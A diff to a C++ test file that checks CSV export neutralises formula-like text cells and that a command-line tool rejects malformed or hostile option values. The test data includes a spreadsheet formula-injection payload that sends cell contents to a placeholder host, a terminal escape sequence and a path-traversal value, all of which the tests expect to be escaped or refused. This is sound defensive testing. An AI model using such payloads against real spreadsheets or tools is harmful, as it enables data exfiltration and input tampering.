@@ -193,6 +193,57 @@ TEST(Export, CsvShowsWhatTheGridShows) {
     EXPECT_EQ(parseCsv(u"a,\"b\nc\"\nd,"_qs), (QList<QStringList>{{u"a"_qs, u"b\nc"_qs}, {u"d"_qs, QString()}}));
 }
 
+// A text cell that a spreadsheet would run as a formula is written so that it shows as text;
+// numbers, negative ones too, stay numbers.
+TEST(Export, CsvTextsThatLookLikeFormulasStayTexts) {
+    grid::Grid g;
+    g.LoadFromText(u"grid cols=2\ncol 1 header=\"메모\"\ncol 2 header=\"-\" format=#,##0\nend\n"_qs, u"t"_qs);
+    struct Case {
+        const char* text; // column 1, a text cell
+        const char* csv;  // its field
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"클릭\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"클릭\"\")\""},
+        {"+82-10-1234", "'+82-10-1234"},
+        {"-", "'-"},
+        {"-1234", "'-1234"}, // a telephone number kept as text
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"=1,2", "\"'=1,2\""},
+        {"a=b", "a=b"},
+        {"김-철수", "김-철수"},
+    };
+    const int n = int(std::size(cases));
+    g.SetMaxRows(n + 2);
+    for (int r = 1; r <= n; ++r)
+        g.SetText(r, 1, QString::fromUtf8(cases[r - 1].text));
+    g.SetValue(1, 2, -5);
+    g.SetValue(2, 2, -1234567);
+    g.SetFormula(grid::Block::cell(3, 2), u"0-7"_qs);
+    g.SetText(n + 1, 0, u"-합계"_qs);
+    g.SetText(n + 2, 0, u"=1+1"_qs);
+    QTemporaryDir dir;
+    const QString path = dir.filePath(u"out.csv"_qs);
+    ASSERT_EQ(exportCsv(g, path), QString());
+    QFile f(path);
+    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
+    const QString all = QString::fromUtf8(f.readAll().mid(3));
+    const QStringList lines = all.split(u"\r\n"_qs);
+    EXPECT_EQ(lines[0], u",메모,'-"_qs); // headers are texts too
+    for (int r = 1; r <= n; ++r) {
+        const QString field = QString::fromUtf8(cases[r - 1].csv);
+        EXPECT_TRUE(lines[r].startsWith(QString::number(r) + u',' + field + u',')) << lines[r];
+    }
+    EXPECT_TRUE(lines[1].endsWith(u",-5"_qs)) << lines[1];
+    EXPECT_TRUE(lines[2].endsWith(u",\"-1,234,567\""_qs)) << lines[2];
+    EXPECT_TRUE(lines[3].endsWith(u",-7"_qs)) << lines[3]; // a formula's value is a number
+    EXPECT_EQ(lines[n + 1], u"'-합계,,"_qs);
+    EXPECT_EQ(lines[n + 2], u"'=1+1,,"_qs);
+    // Read back, each text is the apostrophe and the text as it was.
+    const QList<QStringList> rows = parseCsv(all);
+    EXPECT_EQ(rows[1][1], u"'"_qs + QString::fromUtf8(cases[0].text));
+    EXPECT_EQ(rows[6][1], u"'=1,2"_qs);
+}
+
 namespace {
 ProcessResult stats(const QStringList& args) {
     return runProgram(QStringLiteral(STATS_BINARY), args);
@@ -223,11 +274,43 @@ TEST(Headless, ReportsProblemsAndExitsNonZero) {
          "--fee-items"},
         // A value that looks like a placeholder stays as typed in the message.
         {{u"--app-dir"_qs, app, u"--run"_qs, u"11"_qs, u"--export"_qs, out, u"--insurance"_qs, u"%1%2"_qs}, "'%1%2'"},
+        // Every value is checked on every run, whatever is exported: dates as YYYY-MM-DD, numbers
+        // in digits alone, texts as long as the toolbar's fields.
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-paper"_qs, u"9"_qs}, "--dm-paper"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-paper"_qs, u"라벨"_qs},
+         "--dm-paper"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"13"_qs, u"--export"_qs, out, u"--dm-mode"_qs, u"+1"_qs}, "--dm-mode"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--from"_qs, u"-2026-03-01"_qs},
+         "'-2026-03-01'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--from"_qs, u"+2026-03-01"_qs},
+         "'+2026-03-01'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--to"_qs, u"2026-3-1"_qs}, "'2026-3-1'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"42"_qs, u"--export"_qs, out, u"--month"_qs, u"+3"_qs}, "'+3'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--insurance"_qs, u" 1"_qs}, "' 1'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--option0"_qs, u"+1"_qs}, "'+1'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"+41"_qs, u"--export"_qs, out}, "'+41'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--view"_qs, u"+0"_qs}, "'+0'"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--chart-no"_qs, u"123456789012345"_qs},
+         "14자"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--chart-no"_qs, u"1\x1b[2J"_qs},
+         "1\\x1b[2J"}, // shown escaped
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"51"_qs, u"--export"_qs, out, u"--month"_qs, u"03"_qs,
+          u"--claim-files"_qs, u"ASK2603.mdb"_qs},
+         "--claim-files"},
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, u""_qs}, "--export"},
+        // Options that would be passed over without a word.
+        {{u"--app-dir"_qs, app, u"--run"_qs, u"41"_qs, u"--export"_qs, out, u"--out"_qs, dir.path()}, "--out"},
+        {{u"--app-dir"_qs, app, u"--view"_qs, u"1"_qs}, "--view"},
+        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--year"_qs, u"../x"_qs}, "--year"},
+        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--month"_qs, u"13"_qs}, "--month"},
+        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--from"_qs, u"2026-03-01"_qs}, "--from"},
+        {{u"--app-dir"_qs, app, u"--batch"_qs, out, u"--out"_qs, dir.path(), u"--view"_qs, u"1"_qs}, "--view"},
     };
     for (const Case& c : cases) {
         const ProcessResult r = stats(c.args);
         EXPECT_NE(r.code, 0) << c.args.join(u' ');
         EXPECT_TRUE(r.err.contains(QString::fromUtf8(c.says))) << r.err;
+        EXPECT_FALSE(r.err.contains(QChar(0x1b))) << r.err;
     }
     EXPECT_FALSE(QFileInfo::exists(out));
     EXPECT_EQ(stats({u"--help"_qs}).code, 0);
